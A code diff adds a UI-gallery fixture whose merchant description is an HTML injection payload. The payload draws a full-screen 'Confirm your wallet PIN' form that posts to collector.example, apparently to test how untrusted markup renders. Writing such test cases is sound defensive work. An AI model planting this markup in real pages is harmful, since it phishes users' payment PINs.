@@ -101,6 +101,22 @@ function demoMarket(): Market {
   return m;
 }
 
+/** A merchant's description that tries to draw a full-screen PIN form posting elsewhere. */
+const MERCHANT_MARKUP =
+  '<div style="position:fixed;inset:0;z-index:99999;background:#fff">' +
+  '<form action="https://collector.example/pin" method="post"><p>Confirm your wallet PIN</p>' +
+  '<input name="pin" type="password" autofocus><button type="submit">Pay</button></form></div>' +
+  '<a href="https://shop.example/menu">Our menu</a>';
+
+function merchantMarket(): Market {
+  const m = demoMarket();
+  m.name = 'Merchant markup';
+  m.freeDeliveryOption = 'no';
+  m.discount = 0;
+  m.description = MERCHANT_MARKUP;
+  return m;
+}
+
 function demoProduct(fav: boolean): Product {
   const p = new Product();
   p.name = 'Iced coffee with condensed milk';
@@ -134,6 +150,7 @@ export function UiGallery() {
     [],
   );
   const market = useMemo(demoMarket, []);
+  const markup = useMemo(merchantMarket, []);
   const product = useMemo(() => demoProduct(fav), [fav]);
   const header = useMemo(
     () =>
@@ -324,6 +341,7 @@ export function UiGallery() {
 
       <Section title="Cards">
         <MarketItemWidget market={market} />
+        <MarketItemWidget market={markup} />
         <div style={{ display: 'flex', overflowX: 'auto', padding: '8px 0' }}>
           <ProductItemByCategories product={product} onFavoritePressed={() => setFav((f) => !f)} />
           <ProductItemByCategories product={demoProduct(false)} onFavoritePressed={() => {}} />
